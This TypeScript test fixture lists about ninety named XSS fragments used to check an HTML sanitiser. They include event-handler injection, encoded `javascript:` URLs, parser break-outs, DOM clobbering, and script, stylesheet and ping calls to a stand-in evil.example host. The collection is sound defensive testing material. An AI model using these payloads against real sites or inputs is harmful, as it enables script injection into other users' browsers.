// Server HTML written to run code or to smuggle a dangerous address past a
// sanitiser. Every payload that runs calls `__xss()`, `alert()` or writes
// "XSS" to the console, so a test can see it. Shared by the sanitiser suites
// and the browser test that renders each fragment through the About page.

export type HostileFragment = { readonly name: string; readonly html: string };

/**
 * Pasted into the fragments as it stands, so it has to fit every kind of place it lands in: script
 * text, double-quoted, single-quoted and unquoted attributes, and CSS. It therefore holds no
 * quotes, spaces or angle brackets. With `alert("x")` instead, `onerror="${RUN}"` would end its
 * value at `alert(`, and an unquoted `onerror=${RUN}` would end at the first space. The fragment
 * would then fail to run because it is broken, and its test would pass without proving anything
 * about the sanitiser.
 */
const RUN = '__xss()';
/**
 * The same call as an address, for places that take a URL: `href`, `src`, `action`, `poster`, CSS
 * `url('…')`. It spells the call out instead of building on `RUN`, and so do the fragments that
 * disguise the scheme, such as `JaVaScRiPt:__xss()`, the `srcdoc` frame and the form whose id is
 * `__xss`. Renaming the function means changing all of them, along with the tests that watch for
 * it. It must stay free of spaces, because in `srcset="${JS} 1x"` the space is what separates the
 * address from its descriptor.
 */
const JS = 'javascript:__xss()';

export const HOSTILE_HTML: readonly HostileFragment[] = [
  { name: 'script tag', html: `<script>${RUN}</script>` },
  { name: 'script with src', html: `<script src="https://evil.example/x.js"></script>` },
  { name: 'upper-case script', html: `<SCRIPT>${RUN}</SCRIPT>` },
  { name: 'script split by a comment', html: `<scr<!-- -->ipt>${RUN}</script>` },
  { name: 'nested script tags', html: `<scr<script>ipt>${RUN}</scr</script>ipt>` },
  {
    name: 'script in an attribute-like text',
    html: `<p title="</p><script>${RUN}</script>">t</p>`,
  },
  { name: 'img onerror', html: `<img src="x" onerror="${RUN}">` },
  { name: 'img onerror without quotes', html: `<img src=x onerror=${RUN}>` },
  { name: 'img onerror after a slash', html: `<img/src="x"/onerror="${RUN}">` },
  { name: 'img onerror upper case', html: `<IMG SRC=x ONERROR="${RUN}">` },
  { name: 'img with a broken quote', html: `<img src="x" alt="a"onerror="${RUN}">` },
  { name: 'body onload', html: `<body onload="${RUN}">text</body>` },
  { name: 'svg onload', html: `<svg onload="${RUN}"></svg>` },
  { name: 'svg with script', html: `<svg><script>${RUN}</script></svg>` },
  {
    name: 'svg animate to javascript',
    html: `<svg><a><animate attributeName="href" to="${JS}"/><text y="20">x</text></a></svg>`,
  },
  { name: 'svg xlink href', html: `<svg><a xlink:href="${JS}"><text>x</text></a></svg>` },
  {
    name: 'svg foreignObject',
    html: `<svg><foreignObject><img src=x onerror="${RUN}"></foreignObject></svg>`,
  },
  { name: 'math with a link', html: `<math><mtext><a href="${JS}">x</a></mtext></math>` },
  {
    name: 'math namespace confusion',
    html: `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}">`,
  },
  {
    name: 'details ontoggle',
    html: `<details open ontoggle="${RUN}"><summary>s</summary></details>`,
  },
  {
    name: 'div onmouseover',
    html: `<div onmouseover="${RUN}" style="width:100%;height:100%">x</div>`,
  },
  { name: 'p onclick', html: `<p onclick="${RUN}">click</p>` },
  { name: 'autofocus onfocus', html: `<input autofocus onfocus="${RUN}">` },
  {
    name: 'a onfocus with tabindex',
    html: `<a href="#x" id="x" tabindex="0" autofocus onfocus="${RUN}">x</a>`,
  },
  { name: 'javascript href', html: `<a href="${JS}">link</a>` },
  { name: 'javascript href upper case', html: `<a href="JaVaScRiPt:__xss()">link</a>` },
  { name: 'javascript href with a tab', html: `<a href="java\tscript:__xss()">link</a>` },
  { name: 'javascript href with a newline', html: `<a href="java\nscript:__xss()">link</a>` },
  {
    name: 'javascript href with leading space',
    html: `<a href=" \u0001javascript:__xss()">link</a>`,
  },
  {
    name: 'entity-encoded javascript href',
    html: `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;__xss()">link</a>`,
  },
  {
    name: 'hex-encoded javascript href',
    html: `<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;__xss()">link</a>`,
  },
  {
    name: 'references without semicolons',
    html: `<a href="&#106&#97&#118&#97&#115&#99&#114&#105&#112&#116&#58__xss()">link</a>`,
  },
  { name: 'padded references', html: `<a href="&#0000106;&#0000097;vascript:__xss()">link</a>` },
  { name: 'named colon reference', html: `<a href="javascript&colon;__xss()">link</a>` },
  { name: 'named tab reference', html: `<a href="java&Tab;script:__xss()">link</a>` },
  { name: 'named newline reference', html: `<a href="java&NewLine;script&colon;__xss()">link</a>` },
  { name: 'data href', html: `<a href="data:text/html,<script>${RUN}</script>">link</a>` },
  {
    name: 'data href in base64',
    html: `<a href="data:text/html;base64,PHNjcmlwdD5fX3hzcygpPC9zY3JpcHQ+">link</a>`,
  },
  { name: 'vbscript href', html: `<a href="vbscript:msgbox(1)">link</a>` },
  { name: 'file href', html: `<a href="file:///etc/passwd">link</a>` },
  { name: 'intent href', html: `<a href="intent://scan/#Intent;scheme=zxing;end">link</a>` },
  { name: 'javascript img src', html: `<img src="${JS}">` },
  { name: 'data img src', html: `<img src="data:image/svg+xml,<svg onload='${RUN}'/>">` },
  { name: 'img srcset', html: `<img src="https://example.com/a.png" srcset="${JS} 1x">` },
  { name: 'iframe with javascript src', html: `<iframe src="${JS}"></iframe>` },
  { name: 'iframe srcdoc', html: `<iframe srcdoc="<script>parent.__xss()</script>"></iframe>` },
  { name: 'object data', html: `<object data="${JS}"></object>` },
  { name: 'embed src', html: `<embed src="data:text/html,<script>${RUN}</script>">` },
  {
    name: 'form with javascript action',
    html: `<form action="${JS}"><input type="submit" value="Go"></form>`,
  },
  { name: 'button formaction', html: `<form><button formaction="${JS}">Go</button></form>` },
  { name: 'input formaction', html: `<input type="image" src="x" formaction="${JS}">` },
  { name: 'meta refresh', html: `<meta http-equiv="refresh" content="0;url=${JS}">` },
  {
    name: 'meta refresh to data',
    html: `<meta http-equiv="refresh" content="0;url=data:text/html,<script>${RUN}</script>">`,
  },
  { name: 'base href', html: `<base href="javascript:/a/"><a href="x">relative</a>` },
  { name: 'link stylesheet', html: `<link rel="stylesheet" href="https://evil.example/x.css">` },
  {
    name: 'style tag with import',
    html: `<style>@import "https://evil.example/x.css";</style><p>t</p>`,
  },
  { name: 'style tag breaking out', html: `<style></style><img src=x onerror="${RUN}"></style>` },
  { name: 'css expression', html: `<div style="width: expression(${RUN})">x</div>` },
  { name: 'css url javascript', html: `<div style="background:url('${JS}')">x</div>` },
  {
    name: 'css behaviour',
    html: `<p style="behavior: url(x.htc); -moz-binding: url(x.xml#x)">x</p>`,
  },
  {
    name: 'css covering the screen',
    html: `<a href="https://evil.example" style="position:fixed;top:0;left:0;width:100%;height:100%">x</a>`,
  },
  { name: 'template content', html: `<template><img src=x onerror="${RUN}"></template>` },
  {
    name: 'noscript break-out',
    html: `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript>`,
  },
  { name: 'textarea break-out', html: `<textarea><img src=x onerror=${RUN}></textarea>` },
  { name: 'title break-out', html: `<title><img src=x onerror=${RUN}></title>` },
  { name: 'xmp break-out', html: `<xmp><img src=x onerror=${RUN}></xmp>` },
  { name: 'comment break-out', html: `<!--<img src=x onerror=${RUN}>-->` },
  { name: 'comment closed early', html: `<!--><img src=x onerror="${RUN}">-->` },
  { name: 'conditional comment', html: `<!--[if gte IE 4]><script>${RUN}</script><![endif]-->` },
  { name: 'cdata section', html: `<![CDATA[<img src=x onerror=${RUN}>]]>` },
  { name: 'unclosed tag swallowing the next', html: `<img src="x" onerror="${RUN}"<p>after</p>` },
  { name: 'unfinished attribute', html: `<a href="${JS}` },
  { name: 'tag inside an attribute', html: `<a title="<img src=x onerror=${RUN}>">t</a>` },
  { name: 'double-open tags', html: `<<img src=x onerror=${RUN}>>` },
  { name: 'nested anchors', html: `<a href="${JS}"><a href="https://example.com">inner</a></a>` },
  { name: 'marquee onstart', html: `<marquee onstart="${RUN}">m</marquee>` },
  {
    name: 'video poster and onerror',
    html: `<video poster="${JS}" onerror="${RUN}"><source src=x onerror="${RUN}"></video>`,
  },
  { name: 'audio onerror', html: `<audio src=x onerror="${RUN}"></audio>` },
  {
    name: 'a ping and download',
    html: `<a href="https://example.com" ping="https://evil.example/p" download>d</a>`,
  },
  { name: 'a target and opener', html: `<a href="https://example.com" target="_top">t</a>` },
  { name: 'dom clobbering', html: `<img name="cookie" id="location"><form id="__xss"></form>` },
  { name: 'alert through setTimeout', html: `<img src=x onerror="setTimeout('alert(1)')">` },
  { name: 'console write', html: `<img src=x onerror="console.log('XSS')">` },
  { name: 'null byte in tag', html: `<scr\u0000ipt>${RUN}</scr\u0000ipt>` },
  {
    name: 'select with style break-out',
    html: `<select><style><img src=x onerror=${RUN}></style></select>`,
  },
  {
    name: 'table with foster parenting',
    html: `<table><img src=x onerror=${RUN}><tr><td>c</td></tr></table>`,
  },
  { name: 'plaintext', html: `<plaintext><img src=x onerror=${RUN}>` },
  { name: 'frameset onload', html: `<frameset onload="${RUN}"><frame src="${JS}"></frameset>` },
];
